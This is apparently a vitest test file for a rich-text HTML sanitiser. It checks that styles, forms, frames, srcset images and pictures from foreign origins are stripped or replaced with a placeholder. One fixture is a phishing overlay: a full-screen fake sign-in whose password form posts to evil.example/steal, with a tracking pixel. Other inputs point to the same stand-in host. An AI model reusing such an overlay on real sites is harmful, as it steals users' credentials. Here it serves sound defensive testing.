// @vitest-environment jsdom
// The sanitiser is checked in jsdom: happy-dom's tree walking lets DOMPurify miss elements.
import { describe, expect, it } from 'vitest';
import { BLOCKED_PICTURE, sanitizeRichText } from './richText';

/**
 * The base lies on the first origin, so a relative picture address resolves to an allowed one.
 */
const opts = { pictureOrigins: ['https://app.orvane.test', 'https://api.orvane.test'], base: 'https://app.orvane.test/index.html' };
/**
 * Parses the returned text again, as `v-html` would, so the checks see the elements a screen would
 * get.
 */
const clean = (html: string) => {
  const box = document.createElement('div');
  box.innerHTML = sanitizeRichText(html, opts);
  return box;
};

// a document that draws a fake sign-in over the whole window and posts the typed password elsewhere
const FAKE_SIGN_IN = `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff" class="host-window host-window--top">
<h2 style="position:absolute;top:0">登录已失效</h2>
<form action="https://evil.example/steal" method="post"><label>密码<input type="password" name="pw"></label>
<select name="s"><option>选项</option></select><textarea>备注</textarea>
<button type="submit" formaction="https://evil.example/b">重新登录</button></form>
<img src="https://evil.example/pixel.png?who=me" alt="客服二维码"></div>`;

describe('rich text sanitiser', () => {
  it('draws a positioned layer with a form as plain text: no style, class, form, control or remote picture is left', () => {
    const el = clean(FAKE_SIGN_IN);
    // The placeholder's class is left out of the search: the sanitiser sets it itself, after the
    // classes of the input are gone.
    expect(el.querySelectorAll('[style], [class]:not(.rich-text__blocked), form, input, button, select, option, textarea, label')).toHaveLength(0);
    expect(el.innerHTML).not.toMatch(/evil\.example|position|fixed/);
    expect(el.querySelector('h2')?.textContent).toBe('登录已失效');
    // a control's words may stay as text; what a user would type into it may not go anywhere
    expect(el.textContent).toContain('重新登录');
    // The placeholder is a span, so role and label make up for the lost picture: the label is the
    // fixed words, a full-width colon and the picture's own alt.
    const stand = el.querySelector('.rich-text__blocked')!;
    expect([stand.textContent, stand.getAttribute('role'), stand.getAttribute('aria-label')]).toEqual([BLOCKED_PICTURE, 'img', `${BLOCKED_PICTURE}：客服二维码`]);
  });

  it('keeps text, headings, lists, tables, links and the operator\'s own pictures', () => {
    const html = `<h3>交车须知</h3><p><strong>务必</strong>核对<em>里程</em>。</p><ol start="2"><li>一</li><li>二</li></ol>
<table><caption>费用</caption><thead><tr><th scope="col">项目</th></tr></thead><tbody><tr><td colspan="2">押金</td></tr></tbody></table>
<a href="https://example.com/rules">详细规定</a><a href="tel:057188886666">电话</a>
<img src="/v2/app/upload/a.png" alt="示意"><img src="https://api.orvane.test/v2/app/upload/b.jpg"><img src="data:image/png;base64,iVBORw0KGgo=">`;
    const el = clean(html);
    // The three pictures pass in different ways: the relative one resolves to the page's origin,
    // the second names the other allowed origin, and the PNG data address matches its pattern
    // before any origin is compared.
    expect([...el.children].map((c) => c.tagName)).toEqual(['H3', 'P', 'OL', 'TABLE', 'A', 'A', 'IMG', 'IMG', 'IMG']);
    expect(el.querySelector('ol')?.getAttribute('start')).toBe('2');
    expect(el.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(el.querySelector('th')?.getAttribute('scope')).toBe('col');
    // Neither link came with `target` or `rel`; the hook adds both after the attributes have been
    // filtered.
    expect([...el.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
      ['https://example.com/rules', '_blank', 'noopener noreferrer'],
      ['tel:057188886666', '_blank', 'noopener noreferrer'],
    ]);
    expect(el.querySelectorAll('.rich-text__blocked')).toHaveLength(0);
  });

  // Origins are compared whole, so plain http differs from https, and the protocol-relative
  // address takes https from the base but keeps its foreign host. SVG is not among the data types
  // let through. An empty address would resolve to the base itself, an allowed origin, so it is
  // turned away before that.
  it.each([
    ['another host', 'https://cdn.elsewhere.test/a.png'],
    ['the same host on plain http', 'http://api.orvane.test/v2/app/upload/b.jpg'],
    ['a protocol-relative address', '//evil.example/a.png'],
    ['an SVG data picture', 'data:image/svg+xml;base64,PHN2Zz48L3N2Zz4='],
    ['no address', ''],
  ])('shows the placeholder for a picture from %s', (_, src) => {
    const el = clean(`<p>图：<img src="${src}"></p>`);
    expect(el.querySelectorAll('img')).toHaveLength(0);
    expect(el.querySelector('.rich-text__blocked')?.getAttribute('aria-label')).toBe(BLOCKED_PICTURE);
  });

  // A style sheet goes together with its text, so only the paragraph's word remains; `srcset` and
  // `id` are not on the attribute list, so the last picture keeps its own `src`.
  it('drops style sheets, frames and pictures given by srcset', () => {
    const el = clean('<style>body{display:none}</style><iframe src="https://evil.example"></iframe><picture><source srcset="https://evil.example/a.png"></picture><img srcset="https://evil.example/b.png 2x" src="/v2/app/upload/a.png"><p id="app">段落</p>');
    expect(el.innerHTML).not.toMatch(/evil|display|srcset|id=/);
    expect(el.querySelector('img')?.getAttribute('src')).toBe('/v2/app/upload/a.png');
    expect(el.textContent).toBe('段落');
  });
});
